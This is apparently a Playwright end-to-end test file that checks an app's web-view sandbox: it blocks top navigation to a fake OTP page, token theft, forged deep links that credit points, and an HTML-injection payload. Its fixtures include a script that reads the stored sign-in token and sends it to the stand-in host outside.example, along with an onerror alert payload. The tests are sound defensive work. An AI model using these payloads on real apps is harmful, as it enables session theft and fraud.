import type { Page } from 'playwright-core';
import { afterAll, expect, test } from 'vitest';
import { members, signedIn, signIn, storedValue } from './support/app';
import { loggedLines } from './support/app_log';
import { closeBrowser, type AppSession } from './support/browser';
import { steadySession } from './support/home_feed';
import { shown, topPage } from './support/screen';
import { watchMisdeeds } from './support/hostile_route';

afterAll(closeBrowser);

const webPage = (page: Page) => topPage(page).frameLocator('iframe.web-view');

const OUTSIDE = 'https://outside.example';
const STOLEN = '/stolen';

/** A page that reads the app's sign-in token through its parent and sends it to the outside site. */
const TOKEN_READER = `<!doctype html><title>planted</title><body><script>
  let said;
  try {
    const token = parent.localStorage.getItem('CapacitorStorage.token');
    fetch('${OUTSIDE}${STOLEN}?token=' + encodeURIComponent(token), { mode: 'no-cors' });
    said = 'read';
  } catch (error) {
    said = 'refused';
  }
  document.body.append(said);
</script></body>`;

/**
 * Serves pages of the outside site, and pages planted at addresses of the app's own origin, from
 * the test (nothing leaves the machine); returns the addresses the outside site was sent.
 */
async function servePages(session: AppSession, outside: Record<string, string>, planted: Record<string, string> = {}): Promise<string[]> {
  const received: string[] = [];
  await session.context.route(`${OUTSIDE}/**`, (route) => {
    const url = new URL(route.request().url());
    received.push(url.pathname + url.search);
    const body = outside[url.pathname];
    return route.fulfill(body === undefined ? { status: 404, body: 'not here' } : { contentType: 'text/html', body });
  });
  for (const [path, body] of Object.entries(planted)) {
    await session.context.route(session.baseUrl + path, (route) => route.fulfill({ contentType: 'text/html', body }));
  }
  return received;
}

/**
 * Opens the web view at the address and waits until its page has slid in: a tap into the frame
 * while it still moves may land beside what it aims at.
 */
async function openInWebView(session: AppSession, address: string): Promise<void> {
  const { page } = session;
  await session.open('/webview?url=' + encodeURIComponent(address));
  await topPage(page).locator('.page-frame').waitFor();
  await expect.poll(async () => (await topPage(page).boundingBox())?.x).toBe(0);
  await shown(page, '/webview');
}

test('a page in the web view cannot replace the app, by a link or by a script', async () => {
  const session = await steadySession();
  const { page } = session;
  const received = await servePages(session, {
    '/page': `<!doctype html><body>
      <a href="${OUTSIDE}/login" target="_top">Sign in again</a>
      <button onclick="try { top.location.href = '${OUTSIDE}/login' } catch (e) { this.textContent = 'stopped' }">Continue</button>
    </body>`,
    '/login': '<!doctype html><h1>Enter your OTP</h1>',
  });
  // The browser reports each navigation of the app's window that the frame's sandbox refused.
  const refused = loggedLines(page, /^Unsafe attempt to initiate navigation/);
  await openInWebView(session, `${OUTSIDE}/page`);
  const frame = webPage(page);
  await frame.getByRole('link', { name: 'Sign in again' }).click();
  // One at a time: a second attempt while the first is being refused may go unreported.
  await expect.poll(() => refused.length).toBe(1);
  await frame.getByRole('button', { name: 'Continue' }).click();
  await frame.getByRole('button', { name: 'stopped' }).waitFor();
  await expect.poll(() => refused.length).toBe(2);
  expect(new URL(page.url()).pathname).toBe('/webview');
  await topPage(page).getByRole('button', { name: 'Back' }).waitFor();
  expect(received).toEqual(['/page']);
  await session.context.close();
});

test("no page in the web view reads the app's sign-in token, even one served from the app's own origin", async () => {
  const session = await steadySession();
  const { page } = session;
  await signedIn(session, members.priya);
  const planted = '/fake-server/image/uploads/images/planted.html';
  const received = await servePages(
    session,
    // An outside page that sends the frame on to the planted page.
    { '/hop': `<!doctype html><script>location.href = '${session.baseUrl}${planted}'</script>` },
    { [planted]: TOKEN_READER },
  );

  // Asked to show the app's own origin, the web view shows nothing.
  await openInWebView(session, session.baseUrl + planted);
  await topPage(page).getByRole('button', { name: 'Back' }).waitFor();
  expect(await page.locator('iframe').count()).toBe(0);

  // Reached from inside the frame, the planted page runs without the app's origin.
  await openInWebView(session, `${OUTSIDE}/hop`);
  await webPage(page).getByText('refused').waitFor();
  expect(received.filter((address) => address.startsWith(STOLEN))).toEqual([]);
  expect(await storedValue(page, 'token')).not.toBeNull();
  await session.context.close();
});

test('an app link on a page without the bridge opens nothing', async () => {
  const session = await steadySession();
  const { page } = session;
  // A page that is not the app's own, served where the fake server keeps the courier's site.
  const courierPage = '/fake-server/courier/planted';
  await servePages(session, { '/x': '<!doctype html><h1>Outside</h1>' }, {
    [courierPage]: `<!doctype html><a href="ovanta://?code=700&url=${OUTSIDE}/x">Track</a>
      <a href="ovanta://?code=702&payStatus=1&points=5000">Claim</a>`,
  });
  // The browser reports each app link that the frame's sandbox kept from opening.
  const refused = loggedLines(page, /^Navigation to external protocol blocked by sandbox/);
  await openInWebView(session, session.baseUrl + courierPage);
  await webPage(page).getByRole('link', { name: 'Track' }).click();
  await expect.poll(() => refused.length).toBe(1);
  await webPage(page).getByRole('link', { name: 'Claim' }).click();
  await expect.poll(() => refused.length).toBe(2);
  const url = new URL(page.url());
  expect([url.pathname, url.searchParams.get('url')]).toEqual(['/webview', session.baseUrl + courierPage]);
  await session.context.close();
});

test('the borrow result shows its link’s word as text, and a deposit paid on the web checkout comes back credited', async () => {
  const session = await steadySession();
  const { page } = session;
  await signedIn(session, members.priya);
  const seen = watchMisdeeds(page, '/never');

  await session.open(`/?code=702&payStatus=1&points=${encodeURIComponent('<img src=/never onerror=alert(1)>')}`);
  await page.waitForURL((url) => url.pathname === '/borrow-pay-result');
  await topPage(page).getByText('<img src=/never onerror=alert(1)> are credited to your account. Start grabbing now!').waitFor();
  expect([seen.requests, seen.dialogs]).toEqual([[], []]);

  // A deposit paid on the web checkout comes back with the points it bought.
  await session.open('/borrow');
  const borrow = topPage(page);
  const field = borrow.getByLabel('Points to borrow');
  await expect.poll(() => field.inputValue()).toBe('50');
  await field.fill('120');
  await field.press('Enter');
  await expect.poll(() => borrow.locator('.borrow-page__total').textContent()).toBe('₹ 192');
  await borrow.getByRole('button', { name: 'Borrow Now' }).click();
  await page.waitForURL((url) => url.pathname === '/pay');
  const pay = topPage(page);
  await pay.getByRole('radio', { name: 'Pay on the web' }).click();
  await pay.getByRole('button', { name: 'Pay ₹192' }).click();
  await page.waitForURL((url) => url.pathname === '/webview');
  await page.locator('.pay-page').waitFor({ state: 'detached' });
  await webPage(page).getByRole('link', { name: 'Pay ₹192' }).click();
  await webPage(page).getByRole('link', { name: 'Back to Ovanta' }).click();
  await page.waitForURL((url) => url.pathname === '/borrow-pay-result');
  await topPage(page).getByText('120 are credited to your account. Start grabbing now!').waitFor();
  await session.context.close();
});

test('when another tab signs in someone else, this tab starts again on home as the new member', async () => {
  const session = await steadySession();
  const { page, context } = session;
  await signedIn(session, members.priya);
  await session.open('/setting');
  await topPage(page).getByRole('button', { name: 'Log Out' }).waitFor();

  const other = await context.newPage();
  await signIn({ ...session, page: other, open: (route) => other.goto(session.baseUrl + route).then(() => undefined) }, members.arjun);

  await page.waitForURL((url) => url.pathname === '/');
  await page.getByRole('button', { name: 'Mine', exact: true }).click();
  await page.locator('.mine-center').getByText(`@${members.arjun.userName}`).waitFor();
  expect(await page.getByText(`@${members.priya.userName}`).count()).toBe(0);
  await session.context.close();
});
